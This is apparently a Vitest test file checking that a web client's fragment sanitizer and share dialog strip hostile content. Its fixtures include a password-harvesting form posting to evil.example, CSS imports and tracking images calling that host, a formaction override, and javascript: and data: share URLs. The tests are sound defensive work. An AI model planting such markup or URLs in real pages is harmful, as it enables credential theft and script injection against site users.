import { afterEach, describe, expect, it, vi } from "vitest";
import { ShellDialog } from "../../../Content/scripts/shell/dialogs";
import { PreLoaderConfig } from "../frame/PreLoaderConfig";
import { setApiAddresses } from "./apiAddresses";
import { ClientWebHelper } from "./ClientWebHelper";
import { sanitizedFragment } from "./fragmentSanitizer";
import { getPageFragment } from "./pageFragment";

afterEach(() => {
  vi.restoreAllMocks();
  vi.unstubAllGlobals();
  setApiAddresses("", "");
  document.body.replaceChildren();
});

function shown(html: string): HTMLElement {
  const holder = document.createElement("div");
  holder.appendChild(sanitizedFragment(html));
  document.body.appendChild(holder);
  return holder;
}

describe("page fragments", () => {
  it("show no form that posts elsewhere and no password field outside the web API's forms", () => {
    const holder = shown(
      '<p class="lead">Claim your prize</p>' +
        '<form action="https://evil.example/steal" method="post"><input name="user"><input type="password" name="pw"></form>' +
        '<input type="password" name="loose"><input type="file" name="f"><input type="image" src="/x.png">' +
        '<form action="//evil.example/steal"><input name="code"></form>',
    );
    expect(holder.querySelector("p.lead")?.textContent).toBe("Claim your prize");
    expect(holder.querySelectorAll("form")).toHaveLength(0);
    expect(holder.querySelectorAll("input")).toHaveLength(0);
  });

  it.each([
    { name: "no address", root: "https://api.tidemoor.example", action: null },
    { name: "a path of the web API on the page's site", root: "", action: "/Account/ChangePassword" },
    { name: "the web API's own site", root: "https://api.tidemoor.example", action: "https://api.tidemoor.example/a" },
  ])("keep a form that posts to $name, with its password field", ({ root, action }) => {
    setApiAddresses("", root);
    const attribute = action === null ? "" : ` action="${action}"`;
    const holder = shown(
      `<form${attribute} method="post" class="vesko-password"><input type="password" name="OldPass">` +
        '<button type="submit" formaction="https://evil.example/">Change</button></form>',
    );
    const form = holder.querySelector("form.vesko-password");
    expect(form?.getAttribute("action")).toBe(action);
    expect(form?.querySelector('input[type="password"]')).not.toBeNull();
    expect(form?.querySelector("button")?.hasAttribute("formaction")).toBe(false);
  });

  it("keep a file chooser only where a shell operation reads it", () => {
    const holder = shown(
      '<input type="file" name="loose"><input type="file" class="picked" data-shell-change="Guild.ChangeAvatarGuild">',
    );
    expect(Array.from(holder.querySelectorAll("input"), (input) => input.className)).toEqual(["picked"]);
  });

  it("drop a form posting to the page's site when the web API lives on another", () => {
    setApiAddresses("", "https://api.tidemoor.example");
    expect(shown('<form action="/Account/ChangePassword"><input type="password"></form>').innerHTML).toBe("");
  });

  it("reach no other address through styles", () => {
    const holder = shown(
      '<style>@import url("https://evil.example/x.css")</style><link rel="stylesheet" href="https://evil.example/y.css">' +
        '<div class="far" style="background: url(https://evil.example/track.png)">far</div>' +
        '<div class="near" style="background: url(/Content/Images/LoadingBG.webp); color: red">near</div>',
    );
    expect(holder.querySelector("style, link")).toBeNull();
    expect(holder.querySelector(".far")?.hasAttribute("style")).toBe(false);
    expect(holder.querySelector(".near")?.getAttribute("style")).toContain("LoadingBG.webp");
  });

  it("are sanitised the same way when fetched and when a dialog shows them", async () => {
    const hostile = '<form action="https://evil.example/"><input type="password"></form><p class="kept">kept</p>';
    vi.stubGlobal("fetch", async () => new Response(hostile, { status: 200 }));
    const holder = document.createElement("div");
    holder.innerHTML = (await getPageFragment("/Event/ListEvent"))!;
    expect([holder.querySelector("form, input"), holder.querySelector(".kept")?.textContent]).toEqual([null, "kept"]);
    const dialog = new ShellDialog("fragmentDialog");
    dialog.open({ content: { html: hostile } });
    expect(dialog.body.querySelector("form, input")).toBeNull();
    expect(dialog.body.querySelector(".kept")).not.toBeNull();
    dialog.close();
  });
});

describe("the share dialog", () => {
  it.each(["javascript:window.shareRan=true", " JavaScript:window.shareRan=true", "data:text/html,<b>x</b>"])(
    "opens nothing for the address %j",
    (shareDialogUrl) => {
      PreLoaderConfig.SocialShareConfig = { appid: "a", url: "https://tidemoor.example/", shareDialogUrl };
      const open = vi.spyOn(window, "open");
      const done = vi.fn();
      ClientWebHelper.facebook.share();
      ClientWebHelper.ShareLink("https://tidemoor.example/win", done);
      ClientWebHelper.ShareCapture("https://tidemoor.example/win", "https://tidemoor.example/");
      expect(open).not.toHaveBeenCalled();
      expect(done).not.toHaveBeenCalled();
      expect((window as any).shareRan).toBeUndefined();
    },
  );
});
